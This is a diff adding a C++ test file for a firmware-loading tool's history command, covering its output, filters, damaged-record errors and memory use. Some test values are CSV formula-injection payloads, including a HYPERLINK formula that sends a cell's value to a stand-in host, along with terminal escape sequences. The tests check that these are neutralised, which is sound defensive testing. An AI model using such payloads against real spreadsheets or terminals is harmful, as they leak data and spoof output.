@@ -1,1 +1,296 @@
-// --history as a process: its filters, its outputs and its errors.
+// --history as a process: its filters, its outputs and its errors, on
+// records made in the test with the station's own store.
+#include <gtest/gtest.h>
+#include <sqlite3.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <chrono>
+#include <cstdio>
+#include <fstream>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include "Output.h"
+#include "Process.h"
+#include "record/LocalStore.h"
+#include "record/RecordRow.h"
+#include "support/ImageFiles.h"
+
+namespace tolvane::test {
+namespace {
+
+using record::RecordRow;
+
+const std::string kCli = TOLVANE_CLI_EXE;
+
+RecordRow Row(std::int64_t number, const std::string& startedAt) {
+    RecordRow r;
+    r.runId = "run-1";
+    r.rowNumber = number;
+    r.startedAt = startedAt;
+    r.endedAt = startedAt;
+    r.outcome = "loaded";
+    r.tries = 1;
+    return r;
+}
+
+class History : public ::testing::Test {
+  protected:
+    void Make(const std::vector<RecordRow>& rows) {
+        record::LocalStore store;
+        std::string why;
+        ASSERT_TRUE(store.Open(m_record, why)) << why;
+        for (const RecordRow& r : rows) {
+            ASSERT_TRUE(store.Append(r, why)) << why;
+        }
+    }
+    RunResult Run(std::vector<std::string> more) const {
+        std::vector<std::string> args = {"--history", "--record", m_record};
+        args.insert(args.end(), more.begin(), more.end());
+        return RunProgram(kCli, args);
+    }
+
+    TempDir m_dir;
+    std::string m_record = m_dir.Path() + "/record.sqlite";
+};
+
+TEST_F(History, CsvShowsATextThatWouldStartAFormulaAsText) {
+    RecordRow r = Row(1, "2026-12-13T09:41:07.250Z");
+    r.adapter = "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")";
+    r.unitModel = "+R15";
+    r.unitVersionText = "-1+2";
+    r.fileName = "@SUM(A1).bin";
+    r.reason = "\tcmd";
+    r.port = "COM1";
+    r.unitVersion = -3;
+    r.seconds = 1.5;
+    Make({r});
+    const RunResult csv = Run({"--csv"});
+    ASSERT_EQ(csv.status, 0) << csv.err;
+    EXPECT_EQ(csv.out,
+              "run_id,row_number,started_at,ended_at,station,operator,program_version,port,device,"
+              "adapter,adapter_serial,unit_model,unit_identity,unit_firmware,unit_version,"
+              "unit_version_text,file_name,file_kind,file_sha256,file_version,outcome,exit_status,"
+              "reason,failed_block,blocks_written,blocks_skipped,seconds,tries\r\n"
+              "run-1,1,2026-12-13T09:41:07.250Z,2026-12-13T09:41:07.250Z,,,,COM1,,"
+              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\",,'+R15,,,-3,'-1+2,"
+              "'@SUM(A1).bin,,,,loaded,0,'\tcmd,,,,1.500,1\r\n");
+    // JSON keeps the texts as they are.
+    const RunResult json = Run({"--json"});
+    ASSERT_EQ(json.status, 0) << json.err;
+    EXPECT_NE(json.out.find("\"unit_model\":\"+R15\""), std::string::npos) << json.out;
+    EXPECT_NE(json.out.find("\"unit_version\":-3,"), std::string::npos) << json.out;
+}
+
+TEST_F(History, TheTableEscapesControlBytesAndShowsWhatAnAuditNeeds) {
+    RecordRow r = Row(1, "2026-12-13T09:41:07.250Z");
+    r.station = "bench\a3";
+    r.port = "COM1";
+    r.unitModel = "R\x1b[2J";
+    r.unitVersionText = "\xff\xff";
+    r.outcome = "load_failed";
+    r.reason = "no answer\r\nOK: loaded";
+    r.failedBlock = 17;
+    r.fileSha256 = "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08";
+    RecordRow cut = Row(2, "2026-12-13T09:42:00.000Z");
+    cut.outcome = "interrupted";
+    cut.endedAt.reset();
+    Make({r, cut});
+    const RunResult table = Run({});
+    ASSERT_EQ(table.status, 0) << table.err;
+    EXPECT_EQ(
+        table.out,
+        "STARTED (UTC)            STATION      PORT          UNIT BEFORE  FILE  OUTCOME         "
+        "TRIES BLOCK  SHA-256      REASON\n"
+        "2026-12-13T09:41:07.250Z bench\\x073   COM1          R\\x1b[2J -       -     "
+        "load_failed     1     17     9f86d081884c no answer\\x0d\\x0aOK: loaded\n"
+        "2026-12-13T09:42:00.000Z -            -             -    -       -     "
+        "interrupted     1     -      -            -\n"
+        "2 rows\n");
+}
+
+TEST_F(History, AFilterThatNamesNothingIsRefusedWithTheReason) {
+    Make({Row(1, "2026-12-13T09:41:07.250Z")});
+    const struct {
+        std::vector<std::string> args;
+        const char* err;
+    } cases[] = {
+        {{"--since", "2026-02-30"}, "tolvane-cli: --since \"2026-02-30\": 2026-02 has no day 30\n"},
+        {{"--until", "2026-12-13T24:00"},
+         "tolvane-cli: --until \"2026-12-13T24:00\": there is no hour 24 (00 to 23)\n"},
+        {{"--since", "13/12/2026"},
+         "tolvane-cli: --since \"13/12/2026\": not a date (YYYY-MM-DD) nor a date and time "
+         "(YYYY-MM-DDTHH:MM[:SS[.fff]], a blank for the T, optionally ending in Z, +HH:MM or "
+         "-HH:MM; read in UTC when no zone is given)\n"},
+        {{"--since", "2026-12-14", "--until", "2026-12-13"},
+         "tolvane-cli: --since \"2026-12-14\" is not before --until \"2026-12-13\": no row can be "
+         "in both\n"},
+        {{"--outcome", "ok"},
+         "tolvane-cli: --outcome \"ok\": not an outcome; one of loaded, already_current, "
+         "identified, port_not_opened, unit_refused, file_refused, declined, load_failed, "
+         "stopped, not_attempted, under_way, interrupted\n"},
+        {{"--sha256", "9f86d0"},
+         "tolvane-cli: --sha256 \"9f86d0\": not a digest: give the file's SHA-256 in 64 hex "
+         "digits, or its first 8 or more (the table shows 12)\n"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.err);
+        for (const char* format : {"--csv", "--stats"}) {
+            std::vector<std::string> args = c.args;
+            args.push_back(format);
+            const RunResult r = Run(args);
+            EXPECT_EQ(r.status, 2);
+            EXPECT_EQ(r.err, c.err);
+            EXPECT_EQ(r.out, "");
+        }
+    }
+}
+
+TEST_F(History, TheTablesDigestAndDaysSelectTheRowsTheyShow) {
+    RecordRow late = Row(1, "2026-12-13T23:59:59.999Z");
+    late.fileSha256 = "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08";
+    RecordRow next = Row(2, "2026-12-14T00:00:00.000Z");
+    next.fileSha256 = "9f86d081884d7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08";
+    Make({late, next});
+    const RunResult table = Run({});
+    ASSERT_EQ(table.status, 0) << table.err;
+    const std::vector<std::string> lines = Lines(table.out);
+    ASSERT_EQ(lines.size(), 4U) << table.out;
+    // The digest as the table shows it, from its own column.
+    const std::string shown = lines[1].substr(lines[0].find("SHA-256"), 12);
+    ASSERT_EQ(shown, "9f86d081884c");
+
+    const struct {
+        std::vector<std::string> args;
+        const char* rows;  // the row numbers, as --csv's second column
+    } cases[] = {
+        {{"--sha256", shown}, "1"},
+        {{"--sha256", "9F86D081"}, "1 2"},
+        {{"--until", "2026-12-13"}, "1"},
+        {{"--since", "2026-12-13", "--until", "2026-12-13"}, "1"},
+        {{"--since", "2026-12-14"}, "2"},
+        {{"--since", "2026-12-14T05:45+05:45"}, "2"},
+        {{"--since", "2026-12-14T05:44:59.999+05:45"}, "1 2"},
+        {{"--until", "2026-12-14T00:00"}, "1"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.args[0] + " " + c.args[1]);
+        std::vector<std::string> args = c.args;
+        args.push_back("--csv");
+        const RunResult r = Run(args);
+        ASSERT_EQ(r.status, 0) << r.err;
+        std::string rows;
+        const std::vector<std::string> csv = Lines(r.out);
+        for (std::size_t i = 1; i < csv.size(); ++i) {
+            const auto first = csv[i].find(',');
+            rows += (rows.empty() ? "" : " ") +
+                    csv[i].substr(first + 1, csv[i].find(',', first + 1) - first - 1);
+        }
+        EXPECT_EQ(rows, c.rows);
+    }
+}
+
+// Rows in one transaction of SQLite, copies of the first row of the record
+// a minute apart: a large record made in seconds.
+void AddCopies(const std::string& path, int rows) {
+    sqlite3* db = nullptr;
+    ASSERT_EQ(sqlite3_open(path.c_str(), &db), SQLITE_OK);
+    std::string others;
+    for (const auto& c : record::kColumns) {
+        const std::string name = c.name;
+        if (name != "run_id" && name != "row_number" && name != "started_at") {
+            others += ", " + name;
+        }
+    }
+    const std::string sql =
+        "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < " +
+        std::to_string(rows) + ") INSERT INTO loads (run_id, row_number, started_at" + others +
+        ") SELECT 'bulk', i, strftime('%Y-%m-%dT%H:%M:%fZ', '2026-01-01', '+' || i || ' minutes')" +
+        others + " FROM n, (SELECT * FROM loads LIMIT 1)";
+    char* error = nullptr;
+    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, &error), SQLITE_OK)
+        << (error != nullptr ? error : "");
+    sqlite3_free(error);
+    sqlite3_close(db);
+}
+
+TEST_F(History, ADamagedRecordIsAnErrorNeverAShortAnswer) {
+    RecordRow r = Row(1, "2026-12-13T09:41:07.250Z");
+    r.reason = std::string(300, 'r');
+    Make({r});
+    AddCopies(m_record, 3000);
+    {
+        // Pages in the middle of the file overwritten.
+        std::fstream f(m_record, std::ios::in | std::ios::out | std::ios::binary);
+        f.seekp(0, std::ios::end);
+        const auto size = static_cast<long>(f.tellp());
+        ASSERT_GT(size, 64 * 4096);
+        f.seekp(size / 2);
+        const std::string junk(4 * 4096, '\x5a');
+        f.write(junk.data(), static_cast<std::streamsize>(junk.size()));
+    }
+    for (const std::vector<std::string>& args :
+         {std::vector<std::string>{}, {"--csv"}, {"--json"}, {"--stats"}}) {
+        SCOPED_TRACE(args.empty() ? "table" : args[0]);
+        const RunResult h = Run(args);
+        EXPECT_EQ(h.status, 2);
+        EXPECT_EQ(h.err.rfind("tolvane-cli: the record cannot be read: ", 0), 0U) << h.err;
+        EXPECT_EQ(h.out.find(" rows\n"), std::string::npos);
+        if (!h.out.empty() && args != std::vector<std::string>{"--stats"}) {
+            EXPECT_NE(h.err.find("tolvane-cli: the rows above are not the whole answer"),
+                      std::string::npos)
+                << h.err;
+        }
+    }
+}
+
+// The peak memory of a process while it runs (VmHWM), read until it ends.
+long PeakKiB(const Process& p) {
+    long peak = 0;
+    for (;;) {
+        std::ifstream status("/proc/" + std::to_string(p.Pid()) + "/status");
+        std::string line;
+        bool found = false;
+        while (std::getline(status, line)) {
+            if (line.rfind("VmHWM:", 0) == 0) {
+                peak = std::max(peak, std::stol(line.substr(6)));
+                found = true;
+            }
+        }
+        if (!found) {  // gone, or a zombie that holds no memory
+            return peak;
+        }
+        std::this_thread::sleep_for(std::chrono::milliseconds(5));
+    }
+}
+
+TEST_F(History, ManyRowsAreStreamedInLittleMemory) {
+    constexpr int kRows = 200000;  // the bench reads a million
+    RecordRow r = Row(1, "2025-12-31T00:00:00.000Z");
+    r.adapter = "0403:6001 FTDI FT232R";
+    r.fileSha256 = "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08";
+    r.reason = std::string(120, 'r');
+    Make({r});
+    AddCopies(m_record, kRows);
+    // Holding the rows would take several hundred MiB; the limit leaves room
+    // for a sanitizer's own memory.
+    constexpr long kLimitKiB = 64 * 1024;
+    for (const char* format : {"--csv", "--json"}) {
+        SCOPED_TRACE(format);
+        Process p(kCli, {"--history", "--record", m_record, format});
+        ASSERT_TRUE(p.Started());
+        const long peak = PeakKiB(p);
+        ASSERT_TRUE(p.Wait(120000));
+        EXPECT_EQ(p.ExitStatus(), 0) << p.Err();
+        const std::size_t lines =
+            static_cast<std::size_t>(std::count(p.Out().begin(), p.Out().end(), '\n'));
+        EXPECT_EQ(lines, kRows + 1 + (std::string(format) == "--csv" ? 1U : 0U));
+        EXPECT_GT(peak, 0);
+        EXPECT_LT(peak, kLimitKiB);
+    }
+}
+
+}  // namespace
+}  // namespace tolvane::test
